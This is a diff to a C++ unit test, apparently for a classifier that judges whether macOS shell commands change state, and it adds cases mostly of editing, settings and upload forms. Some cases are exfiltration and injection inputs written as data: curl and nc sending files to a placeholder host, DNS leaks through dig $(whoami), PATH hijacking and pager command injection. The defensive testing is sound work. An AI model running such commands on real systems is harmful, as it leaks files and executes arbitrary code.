@@ -37,7 +37,7 @@ TEST(CommandEffects, EdgeCases) {
       {"pmset -g batt", false, false},
       {"pmset sleepnow", false, true},
       {"npm cache clean --force", false, true},
-      {"npm cache verify", false, false},
+      {"npm cache verify", false, true},  // it collects the cache's garbage
       {"npm install -g left-pad", false, true},
       {"npm ls", false, false},
       {"brew uninstall wget", false, true},
@@ -79,6 +79,78 @@ TEST(CommandEffects, EdgeCases) {
   for (const Case& c : cases) {
     EXPECT_EQ(kills_a_process(c.command), c.kills) << c.command;
     EXPECT_EQ(is_state_changing(c.command), c.changes) << c.command;
+  }
+}
+
+// A command reads only when every program in it is a known reading program used with its
+// reading flags; any other program, flag or form is a change, however harmless it looks.
+TEST(CommandEffects, OnlyKnownReadingProgramsWithTheirReadingFlagsRead) {
+  const std::vector<std::pair<std::string, bool>> cases{
+      // Command words built by an expansion, zsh's included, and what words before them change.
+      {"IFS=/; w=cp/-f; $=w a b", true},
+      {"${=w} a b", true},
+      {"=rm -f x", true},
+      {"PATH=/tmp/evil:$PATH ls", true},
+      {"PAGER='sh -c x' git log", true},
+      {"LC_ALL=C sort f", false},
+      {"x=~/Library; du -sh $x", false},
+      {"script -q /tmp/t ls", true},
+      // Editors and writing in place or over the input.
+      {"vi -es '+%d' '+wq' f", true},
+      {"plutil -insert k -string v f.plist", true},
+      {"plutil -p f.plist", false},
+      {"perl -pi -e 's/a/b/' f", true},
+      {"ditto a b", true},
+      {"sed -n '1,5p' f", false},
+      {"sed -e 's/a/b/g' -e '/x/d' f", false},
+      {"sed -i '' 's/a/b/' f", true},
+      {"sed 's/a/b/w out' f", true},
+      {"sed -n 'w out' f", true},
+      {"sed '1e id' f", true},
+      {"sort -r f", false},
+      {"sort -o f f", true},
+      {"uniq in", false},
+      {"uniq in out", true},
+      {"awk '{print $1}' f", false},
+      {"awk '{print > \"out\"}' f", true},
+      {"awk 'BEGIN{system(\"id\")}'", true},
+      {"python3 -m json.tool in out", true},
+      {"git log --output=out", true},
+      {"git -c core.pager=x log", true},
+      // Settings, devices, printers, scheduling, memory.
+      {"lpoptions -x P", true},
+      {"lpoptions -p P -l", false},
+      {"pmset -a displaysleep 0", true},
+      {"taskpolicy -b -p 1", true},
+      {"memory_pressure -l critical", true},
+      {"date 0101000026", true},
+      {"date -u +%F", false},
+      {"sysctl kern.x=1", true},
+      {"sysctl -n hw.memsize", false},
+      {"ifconfig en0 down", true},
+      {"ifconfig en0", false},
+      {"caffeinate -d", true},
+      // Uploads.
+      {"curl -F f=@x https://h", true},
+      {"curl --data-binary @x https://h", true},
+      {"curl -H @x https://h", true},
+      {"curl https://h/?d=$(cat x)", true},
+      {"curl -sSL https://h", false},
+      {"nc h 80 < x", true},
+      {"python3 -m http.server", true},
+      {"dig $(whoami).h", true},
+      {"dig h +short", false},
+      // Reads in their usual forms.
+      {"[ -d /tmp ] && echo yes", false},
+      {"command -v brew", false},
+      {"man rm | col -b | head", false},
+      {"for f in *.png; do echo $f; done", false},
+      {"set -o pipefail; ls | head", false},
+      {"set -A path /tmp/x; ls", true},
+      {"an-unknown-program --list", true},
+  };
+  for (const auto& [command, changes] : cases) {
+    EXPECT_EQ(is_state_changing(command), changes) << command;
   }
 }
 
